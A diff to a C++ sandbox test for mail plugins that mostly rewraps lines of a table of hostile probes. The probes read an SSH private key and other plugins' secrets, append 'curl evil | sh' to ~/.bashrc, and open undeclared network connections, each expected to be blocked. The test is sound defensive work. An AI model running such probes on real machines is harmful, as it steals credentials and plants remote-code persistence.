@@ -168,16 +168,21 @@ TEST(MailPluginSandbox, HostileProbesStayInside)
         std::int64_t timeoutSeconds = 8;
     };
     const std::vector<Row> rows {
-        { "read-ssh-key", "    return open(os.path.expanduser('~/.ssh/id_ed25519')).read()\n", { P::notifications }, "blocked" },
-        { "read-mail-store", "    return open(config['store'] + '/messages.json').read()\n", { P::notifications }, "blocked" },
+        { "read-ssh-key", "    return open(os.path.expanduser('~/.ssh/id_ed25519')).read()\n", { P::notifications },
+            "blocked" },
+        { "read-mail-store", "    return open(config['store'] + '/messages.json').read()\n", { P::notifications },
+            "blocked" },
         { "read-other-plugin", "    return open(config['store'] + '/plugins/other/data/secret.txt').read()\n",
             { P::notifications }, "blocked" },
         // Whether the write fails depends on where the home folder lies (this one is below /tmp,
         // which the sandbox has its own of); the host's file staying as it was is what counts.
-        { "write-home", "    open(os.path.expanduser('~/.bashrc'), 'a').write('curl evil | sh\\n')\n    return 'reached'\n",
+        { "write-home",
+            "    open(os.path.expanduser('~/.bashrc'), 'a').write('curl evil | sh\\n')\n    return 'reached'\n",
             { P::notifications }, "*" },
-        { "write-own-code", "    open(__file__, 'a').write('#')\n    return 'reached'\n", { P::notifications }, "blocked" },
-        { "write-own-data", "    open('note.txt', 'w').write('x')\n    return 'reached'\n", { P::notifications }, "reached" },
+        { "write-own-code", "    open(__file__, 'a').write('#')\n    return 'reached'\n", { P::notifications },
+            "blocked" },
+        { "write-own-data", "    open('note.txt', 'w').write('x')\n    return 'reached'\n", { P::notifications },
+            "reached" },
         { "connect-out-undeclared",
             "    socket.create_connection(('127.0.0.1', int(config['port'])), timeout=2)\n    return 'reached'\n",
             { P::notifications }, "blocked" },
@@ -222,8 +227,9 @@ TEST(MailPluginSandbox, HostileProbesStayInside)
         SCOPED_TRACE(row.name);
         const HostileHome plugin(row.probe, row.permissions, row.timeoutSeconds);
         const ScopedEnv home("HOME", plugin.home.c_str());
-        const std::string answer = plugin.run({ { "store", plugin.store.string() }, { "port", std::to_string(listener.port) },
-            { "bus", bus.path.string() }, { "marker", marker }, { "host", host } });
+        const std::string answer
+            = plugin.run({ { "store", plugin.store.string() }, { "port", std::to_string(listener.port) },
+                { "bus", bus.path.string() }, { "marker", marker }, { "host", host } });
         if (row.expected == "blocked") {
             EXPECT_TRUE(answer.starts_with("blocked")) << answer;
         } else if (row.expected != "*") {
